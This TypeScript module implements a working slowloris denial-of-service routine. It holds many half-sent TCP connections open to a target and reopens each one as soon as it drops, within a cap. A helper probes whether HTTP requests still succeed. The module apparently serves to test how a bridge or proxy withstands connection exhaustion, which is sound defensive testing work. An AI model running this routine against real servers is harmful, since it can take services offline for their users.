import { request } from "node:http";
import { connect, type Socket } from "node:net";

export interface Slowloris {
  /** Connections opened so far, reopened ones included. */
  readonly opened: number;
  /** Stops reopening and closes every connection it holds. */
  stop(): void;
}

/**
 * Holds `slots` connections to host:port from `source`, each sending `opening` and nothing
 * more, and opens each again as soon as the bridge drops it: at most `mostOpens` in all.
 */
export function slowloris(
  source: string,
  host: string,
  port: number,
  { slots, opening, mostOpens }: { slots: number; opening: string; mostOpens: number },
): Slowloris {
  const held = new Set<Socket>();
  let opened = 0;
  let stopped = false;
  const open = () => {
    if (stopped || opened >= mostOpens) return;
    opened++;
    const socket = connect({ port, host, localAddress: source }, () => socket.write(opening));
    held.add(socket);
    socket.on("error", () => {});
    socket.on("close", () => {
      held.delete(socket);
      setImmediate(open);
    });
  };
  for (let i = 0; i < slots; i++) open();
  return {
    get opened() {
      return opened;
    },
    stop: () => {
      stopped = true;
      for (const socket of held) socket.destroy();
    },
  };
}

/** The status of `GET path` on a connection of its own from `source`, or the error's code. */
export function statusFrom(source: string, host: string, port: number, path: string) {
  return new Promise<string>((resolve) => {
    request({ host, port, path, localAddress: source, agent: false }, (response) => {
      response.resume();
      resolve(String(response.statusCode));
    })
      .on("error", (error: NodeJS.ErrnoException) => resolve(error.code ?? String(error)))
      .end();
  });
}
